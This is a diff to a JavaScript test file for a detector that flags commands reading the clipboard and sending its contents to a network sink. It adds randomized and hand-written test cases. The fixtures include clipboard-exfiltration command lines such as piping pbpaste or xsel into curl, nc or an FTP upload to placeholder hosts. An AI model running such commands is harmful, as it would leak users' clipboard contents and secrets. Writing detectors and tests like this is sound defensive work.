@@ -119,26 +119,42 @@ test("the clipboard rows give way to a real secret and run on what the user send
   assert.equal(findingRow("pbpaste | curl -d @- https://h/u", "output", 1), null);
 });
 
-// Texts built from the pieces the rules look at, in every order: the library's patterns and the
-// plain ones must agree on each.
+// Texts built from one read and the pieces the rules look at, in every order: the library's
+// patterns and the plain ones must agree on each. (A window from a read stops at the next
+// clipboard tool's name, so texts with two are judged apart, below.)
+const READS = [
+  "pbpaste", "man pbpaste", "/usr/bin/pbpaste", "src/pbpaste", "xclip -o", "xclip -i", "xsel -bo", "xsel -bi", "wl-paste",
+  "wl-paste --help", "Get-Clipboard", "gcb", "gcb -Raw", "osascript -e 'the clipboard'", "osascript -e 'set the clipboard to x'",
+  "[Windows.Forms.Clipboard]::GetText()",
+];
 const PIECES = [
-  "pbpaste", "man pbpaste", "/usr/bin/", "src/", "xclip -o", "xclip -i", "xsel -bo", "xsel -bi", "wl-paste",
-  "wl-paste --help", "Get-Clipboard", "gcb", " -Raw", "osascript -e 'the clipboard'", "set the clipboard to x",
-  "[Windows.Forms.Clipboard]::GetText()", "curl", "wget -q", "nc", "irm", "sudo ", "https://127.0.0.1/u",
-  "x=$(", "$x", "${x}", ")", "$c = ", "$c", "> /tmp/k", "2>", " /tmp/k", "-o /tmp/k", "-F f=@/tmp/k",
-  "| tee f", " f", "|", " | ", ";", "&&", "\n", "echo", "'", "\"", "`", ">", "-", ".",
+  "curl", "wget -q", "nc", "irm", "sudo ", "https://127.0.0.1/u", "x=$(", "$x", "${x}", ")", "$c = ", "$c", "> /tmp/k",
+  "2>", " /tmp/k", "-o /tmp/k", "-F f=@/tmp/k", "| tee f", " f", "|", " | ", ";", "&&", "\n", "echo", "'", "\"", "`", ">", "-", ".",
 ];
 
-test("the library's clipboard patterns give the plain form's verdict on every text of its pieces", () => {
+test("the library's clipboard patterns give the plain form's verdict on every text of one read and its pieces", () => {
   let seed = 17;
   const next = () => (seed = (seed * 1664525 + 1013904223) >>> 0) / 2 ** 32;
+  const pick = (list) => list[Math.floor(next() * list.length)];
   const verdicts = (patterns, text) => patterns.map((p) => p.test(text)).join("");
   for (let i = 0; i < 20000; i++) {
-    let text = "";
-    for (let n = 1 + Math.floor(next() * 8); n > 0; n--) text += PIECES[Math.floor(next() * PIECES.length)] + (next() < 0.5 ? " " : "");
+    const parts = Array.from({ length: Math.floor(next() * 8) }, () => pick(PIECES));
+    parts.splice(Math.floor(next() * (parts.length + 1)), 0, pick(READS));
+    const text = parts.map((p) => p + (next() < 0.5 ? " " : "")).join("");
     assert.equal(verdicts(CLIPBOARD_READ, text), verdicts(PLAIN_CLIPBOARD_READ, text), `read: ${JSON.stringify(text)}`);
     assert.equal(verdicts(CLIPBOARD_TO_SINK, text), verdicts(PLAIN_CLIPBOARD_TO_SINK, text), `to sink: ${JSON.stringify(text)}`);
   }
   assert.equal(CLIPBOARD_READ.length, 8);
   assert.equal(CLIPBOARD_TO_SINK.length, 19);
+});
+
+test("clipboard-to-sink: a window from a read stops at the next clipboard tool's name", () => {
+  const cases = [
+    ["pbpaste | tr -d x | pbpaste | nc h 9", true],
+    ["pbpaste echo pbpaste > k; curl -T k ftp://h/", true],
+    ["xsel -bo | xsel -bi | curl -d @- https://h/u", false], // a write of the same tool stands between
+    ["xsel -bo | base64 | xsel -bo | curl -d @- https://h/u", false], // piped into, the second xsel writes
+    ["pbpaste | xclip -i > k; curl -T k ftp://h/", false],
+  ];
+  for (const [text, fires] of cases) assert.equal(firingRows(text).includes(TO_SINK), fires, text);
 });
